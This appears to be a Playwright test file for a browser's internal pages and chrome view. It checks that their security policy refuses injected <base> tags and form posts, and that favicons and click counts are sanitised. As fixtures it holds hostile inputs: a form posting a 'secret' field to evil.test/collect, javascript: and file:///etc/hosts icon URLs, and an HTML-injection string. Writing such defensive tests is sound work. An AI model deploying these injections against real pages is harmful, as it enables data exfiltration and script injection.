// What markup slipped into an internal page (or the chrome view) could still do under the pages'
// security policy: no form posts anywhere, no <base> moves the page's own addresses, and site
// icons load only from the web or inline images.
import { describe, expect, it } from 'vitest';
import type { Page } from 'playwright-core';
import { usePages } from './helpers/pages';
import { useBrowser } from '../support/browser';
import { CHROME_BUILT, openChrome, uiInit, windowState, tab } from './helpers/chrome';
import { PET_CATALOG } from '../../src/common/pets';

const p = usePages(['history', 'workplace', 'shared', 'pets']);
const h = useBrowser({ needs: CHROME_BUILT });

type Refusals = { refused?: string[] };

/** Injects a <base> and a posting form as hostile markup would, and answers what the policy refused. */
async function inject(page: Page): Promise<{ refused: string[]; base: string; url: string }> {
  const before = page.url();
  await page.evaluate(() => {
    const seen: string[] = [];
    (window as unknown as Refusals).refused = seen;
    document.addEventListener('securitypolicyviolation', (e) => seen.push(e.effectiveDirective));
    const base = document.createElement('base');
    base.href = 'https://evil.test/';
    document.head.prepend(base);
    const form = document.createElement('form');
    form.action = 'https://evil.test/collect';
    form.method = 'post';
    form.innerHTML = '<input name="secret" value="x">';
    document.body.append(form);
    form.submit();
  });
  const both = () => {
    const seen = (window as unknown as Refusals).refused ?? [];
    return seen.includes('base-uri') && seen.includes('form-action');
  };
  // A policy that lets one through never reports it: the list below then says which is missing.
  await page.waitForFunction(both, undefined, { timeout: 5000 }).catch(() => {});
  const refused = await page.evaluate(() => (window as unknown as Refusals).refused ?? []);
  return { refused: [...new Set(refused)].sort(), base: await page.evaluate(() => document.baseURI), url: before };
}

describe('the internal pages\' policy', () => {
  it.each(['history', 'workplace', 'shared'])('the %s page takes no <base> and sends no form', async (host) => {
    const opened = await p.open(host, { history: [] });
    const { refused, base, url } = await inject(opened.page);
    expect(refused).toEqual(['base-uri', 'form-action']);
    expect(base).toBe(url);
    expect(opened.page.url()).toBe(url);
    // The refusals were the point here.
    opened.errors.length = 0;
  });

  it('loads site icons only from the web or inline images', async () => {
    const png = 'data:image/png;base64,iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAQAAAC1HAwCAAAAC0lEQVR42mNkYAAAAAYAAjCB0C8AAAAASUVORK5CYII=';
    const icons = ['javascript:alert(1)', 'file:///etc/hosts', 'ostrel://passwords/x.png', 'data:text/html,<b>x</b>', png];
    const entries = icons.map((favicon, i) => ({ id: `e${i}`, time: Date.now() - i * 1000, url: `https://s${i}.test/`, title: `Site ${i}`, favicon }));
    const { page } = await p.open('history', { history: entries });
    await page.waitForSelector('.row');
    const sources = await page.locator('.row img.site-icon').evaluateAll((imgs) => imgs.map((i) => (i as HTMLImageElement).getAttribute('src')));
    expect(sources).toEqual([png]);
    expect(await page.locator('.row .site-icon.monogram').count()).toBe(icons.length - 1);
  });
});

describe('the pets page', () => {
  it('shows a click count that is no number as none, never as markup', async () => {
    const [first, second] = PET_CATALOG;
    const hostile = '<img src=x id=injected>';
    const snap = {
      catalog: PET_CATALOG, tiers: [{ id: 'cozy', name: 'Cozy Box', minXp: 0 }], xp: 0, weeklyXp: 0, weekKey: '2026-W01',
      currentTier: { id: 'cozy', name: 'Cozy Box', minXp: 0 }, nextTier: null,
      owned: { [first.id]: { id: first.id, obtainedAt: 0, clicks: hostile }, [second.id]: { id: second.id, obtainedAt: 0, clicks: 7.9 } },
      equipped: first.id, equippedPet: first, visible: true, boxes: [],
    };
    const { page } = await p.open('pets', { petsState: snap });
    await page.waitForSelector('.pet-card');
    expect(await page.locator('#injected').count()).toBe(0);
    expect(await page.locator('#active-meta').innerText()).toContain('0 pets given');
    expect(await page.locator(`[data-pet="${first.id}"] small`).allInnerTexts()).toContain('0 pets');
    expect(await page.locator(`[data-pet="${second.id}"] small`).allInnerTexts()).toContain('7 pets');
  });
});

describe('the chrome view\'s policy', () => {
  it('takes no <base> and sends no form', async () => {
    const c = await openChrome(h, { init: uiInit(windowState([tab(1)])) });
    const { refused, base, url } = await inject(c.page);
    expect(refused).toEqual(['base-uri', 'form-action']);
    expect(base).toBe(url);
    c.errors.length = 0;
  });
});
